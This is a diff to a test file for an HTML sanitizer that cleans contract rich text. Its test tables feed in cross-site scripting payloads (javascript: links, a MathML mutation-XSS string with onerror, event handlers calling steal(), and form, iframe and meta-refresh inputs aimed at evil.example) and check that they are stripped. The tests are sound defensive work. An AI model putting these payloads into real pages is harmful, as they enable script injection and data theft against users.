@@ -38,22 +38,6 @@ describe('rich-text', () => {
 
   const outside = 'https://example.com/terms'
   it.each([
-    ['an SVG link to a script', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', 'a', null],
-    [
-      'an SVG xlink to a script',
-      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
-      'a',
-      null,
-    ],
-    [
-      'an SVG link to a page',
-      '<svg><a href="/pages/my/index" target="_top"><text>x</text></a></svg>',
-      'a',
-      null,
-    ],
-    ['an SVG xlink to a page', '<svg><a xlink:href="pages/my/index"><text>x</text></a></svg>', 'a', null],
-    ['an SVG link outside', `<svg><a href="${outside}" target="_top"><text>x</text></a></svg>`, 'a', outside],
-    ['an SVG xlink outside', `<svg><a xlink:href="${outside}"><text>x</text></a></svg>`, 'a', outside],
     ['an area to a page', '<map name="m"><area href="/pages/my/index" target="_top"></map>', 'area', null],
     ['an area to a script', '<map name="m"><area href="javascript:alert(1)"></map>', 'area', null],
     ['an area outside', `<map name="m"><area href="${outside}" target="_self"></map>`, 'area', outside],
@@ -61,17 +45,150 @@ describe('rich-text', () => {
     ['a link without a scheme', '<a href="//evil.example/x" target="_top">x</a>', 'a', null],
     ['a fragment link', '<a href="#top">x</a>', 'a', null],
     ['a mail link', '<a href="mailto:a@example.com">x</a>', 'a', null],
-    ['a MathML link', '<math><mi href="/pages/my/index">x</mi></math>', 'mi', null],
   ])('one link rule: %s', (_what, html, selector, kept) => {
     const box = document.createElement('div')
     box.innerHTML = sanitizeHtml(html)
     const el = box.querySelector(selector)
     expect(el).not.toBeNull()
-    const href = el?.getAttribute('href') ?? el?.getAttribute('xlink:href') ?? null
-    expect(href).toBe(kept)
+    expect(el?.getAttribute('href') ?? null).toBe(kept)
     expect([el?.getAttribute('target') ?? null, el?.getAttribute('rel') ?? null]).toEqual(
       kept ? ['_blank', 'noopener noreferrer'] : [null, null],
     )
+  })
+
+  // What is left of each: no element of `gone`, and none of the words of `never` anywhere.
+  it.each([
+    [
+      'an SVG link to a script',
+      '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>',
+      'svg, a',
+      ['href'],
+    ],
+    [
+      'an SVG xlink to a script',
+      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+      'svg, a',
+      ['href'],
+    ],
+    [
+      'an SVG link to a page',
+      '<svg><a href="/pages/my/index" target="_top"><text>x</text></a></svg>',
+      'svg, a',
+      ['href', 'target'],
+    ],
+    [
+      'an SVG xlink to a page',
+      '<svg><a xlink:href="pages/my/index"><text>x</text></a></svg>',
+      'svg, a',
+      ['href'],
+    ],
+    [
+      'an SVG link outside',
+      `<svg><a href="${outside}" target="_top"><text>x</text></a></svg>`,
+      'svg, a',
+      ['href', 'target'],
+    ],
+    ['an SVG xlink outside', `<svg><a xlink:href="${outside}"><text>x</text></a></svg>`, 'svg, a', ['href']],
+    [
+      'an SVG picture',
+      '<svg width="10"><image href="https://evil.example/i.svg"/><use href="#x"/></svg>',
+      'svg, image, use',
+      ['href'],
+    ],
+    ['a MathML link', '<math><mi href="/pages/my/index">x</mi></math>', 'math, mi', ['href']],
+    [
+      'a MathML table hiding a handler',
+      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
+      'math, mtext, mglyph, style',
+      ['onerror', 'alert'],
+    ],
+    [
+      'a frame',
+      '<iframe src="https://evil.example"></iframe><frameset><frame src="x"></frameset>',
+      'iframe, frame, frameset',
+      ['evil'],
+    ],
+    [
+      'an embedded object',
+      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
+      'object, embed',
+      ['evil'],
+    ],
+    [
+      'a form',
+      '<form action="https://evil.example"><input name="p"><select><option>1</option></select><textarea></textarea><button formaction="https://evil.example">提交</button></form>',
+      'form, input, select, option, textarea, button',
+      ['evil', 'action'],
+    ],
+    [
+      'a style sheet, base and meta',
+      '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
+      'style, link, base, meta',
+      ['evil', 'display'],
+    ],
+    ['a script', '<script>steal()</script><noscript><p>x</p></noscript>', 'script', ['steal']],
+    [
+      'event handlers',
+      '<p onclick="steal()" onmouseover="steal()">x</p><img src="https://example.com/a.png" onerror="steal()"><body onload="steal()">',
+      '[onclick], [onerror]',
+      ['steal'],
+    ],
+    ['a picture from a script', '<img src="javascript:steal()">', 'img', ['steal']],
+    ['a picture from data', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', 'img', ['data:']],
+    ['a picture from a page of the app', '<img src="/auth/file/getImg?x=1">', 'img', ['getImg']],
+    [
+      'a video and its sources',
+      '<video src="https://example.com/v.mp4"><source src="https://example.com/v.mp4"></video><audio src="a.mp3"></audio>',
+      'video, source, audio',
+      ['mp4'],
+    ],
+    ['a template', '<template><img src=x onerror=steal()></template>', 'template, img', ['steal']],
+    [
+      'data, aria and class attributes',
+      '<p data-x="1" aria-label="x" class="van-overlay">条款</p>',
+      '[data-x], [aria-label], [class]',
+      ['van-overlay'],
+    ],
+  ])('drops %s', (_what, html, gone, never) => {
+    const clean = sanitizeHtml(html)
+    const box = document.createElement('div')
+    box.innerHTML = clean
+    expect(box.querySelectorAll(gone)).toHaveLength(0)
+    for (const word of never) expect(clean).not.toContain(word)
+  })
+
+  // A contract text as the platform's editor writes it: all of it stays as written.
+  it.each([
+    ['a heading in the middle', '<h2 style="text-align:center">装修施工合同</h2>'],
+    [
+      'formatted words',
+      '<p>甲方：<strong>青禾便利</strong>，<em>乙方</em>：<u>檀屿</u><br><span style="color:#c00">（盖章）</span></p>',
+    ],
+    ['an old-style colour', '<p><font color="#ff0000" size="4" face="SimSun">重要</font></p>'],
+    ['numbered clauses', '<ol start="3" type="1"><li>第三条</li><li>第四条</li></ol><ul><li>附件</li></ul>'],
+    [
+      'a payment schedule',
+      '<table border="1" cellpadding="4" cellspacing="0" width="100%"><caption>付款计划</caption><thead><tr><th colspan="2">款项</th></tr></thead><tbody><tr><td align="center" valign="top">首款</td><td rowspan="1">30%</td></tr></tbody></table>',
+    ],
+    [
+      'a seal from the file service',
+      '<p><img src="https://oss.example.com/seal.png" alt="公章" width="120" height="120"></p>',
+    ],
+    [
+      'a titled outside link',
+      '<p><a href="https://example.com/terms" title="条款" target="_blank" rel="noopener noreferrer">条款</a></p>',
+    ],
+    [
+      'quoted and ruled text',
+      '<blockquote>引用</blockquote><hr><p>H<sub>2</sub>O x<sup>2</sup> <small>注</small> <del>旧</del><ins>新</ins></p>',
+    ],
+    ['an anchor', '<p id="clause-1">第一条</p>'],
+  ])('keeps %s', (_what, html) => {
+    const written = document.createElement('div')
+    written.innerHTML = html
+    const kept = document.createElement('div')
+    kept.innerHTML = sanitizeHtml(html)
+    expect(kept.isEqualNode(written)).toBe(true)
   })
 
   it('renders nothing for empty or missing text', () => {
